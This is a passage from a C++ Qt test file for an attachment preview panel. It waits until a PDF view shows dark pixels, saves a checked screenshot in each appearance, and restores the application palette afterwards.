        AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
        ASSERT_NE(panel, nullptr);
        ASSERT_TRUE(QTest::qWaitForWindowExposed(panel));
        // The PDF view renders its pages on later turns: the picture waits for the page's ink.
        auto *pages = panel->findChild<QPdfView *>();
        ASSERT_NE(pages, nullptr);
        // True as soon as one sampled pixel has a grey value below 60. It looks at every second
        // pixel of a part of the view: for 800 by 600, columns 80 to 719 and rows 30 to 299. A
        // view not yet visible answers false, so the wait simply tries again.
        const auto inked = [pages] {
            if (!pages->isVisible())
                return false;
            const QImage shown = pages->grab().toImage().convertToFormat(QImage::Format_RGB32);
            // The page's upper middle, where its line of text stands, away from the view's edges.
            for (int y = shown.height() / 20; y < shown.height() / 2; y += 2)
                for (int x = shown.width() / 10; x < shown.width() * 9 / 10; x += 2)
                    if (qGray(shown.pixel(x, y)) < 60)
                        return true;
            return false;
        };
        // Does not end the test, so a page that was never drawn still leaves its picture behind to
        // look at.
        EXPECT_TRUE(QTest::qWaitFor(inked, 10000)) << name.toStdString() << ": the page was never drawn";
        const QString path = QStringLiteral(TAVIX_SCREENSHOT_DIR "/attachment-preview-") + name + QStringLiteral(".png");
        // The document's pages are paper in either appearance.
        EXPECT_TRUE(tavix::test::saveCheckedScreenshot(*panel, path, tavix::ViewEnvironment::palette(panel),
                                                       {.lightOnPurpose = {panel->findChild<QPdfView *>()}}));
    }
    ViewEnvironment::applyApplicationAppearance(before);
    // Put back last, so that the saved colours stand whatever the call before it has set.
    QApplication::setPalette(coloursBefore);
}

} // namespace

} // namespace attachment_preview_test
